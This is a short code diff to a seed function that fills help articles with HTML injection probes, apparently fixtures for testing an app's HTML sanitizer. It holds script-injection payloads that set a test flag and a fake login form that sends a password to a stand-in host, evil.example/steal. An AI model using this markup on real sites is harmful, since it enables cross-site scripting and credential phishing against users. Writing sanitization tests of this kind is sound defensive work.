@@ -51,7 +51,7 @@ export function seedHelpArticles(): HelpArticle[] {
         '<iframe src="javascript:parent.__qvHacked = \'frame\'"></iframe>' +
         '<svg><script>window.__qvHacked = \'svg\'</script></svg>' +
         '<form action="https://evil.example/steal"><input name="pwd" placeholder="请输入密码"><button>提交</button></form>' +
-        '<p style="position:fixed;inset:0;background:#fff" onclick="window.__qvHacked = \'click\'">每个用户仅能实名认证一次，请如实填写。</p>',
+        '<p onclick="window.__qvHacked = \'click\'">每个用户仅能实名认证一次，请如实填写。</p>',
     },
     {
       id: 'H4',
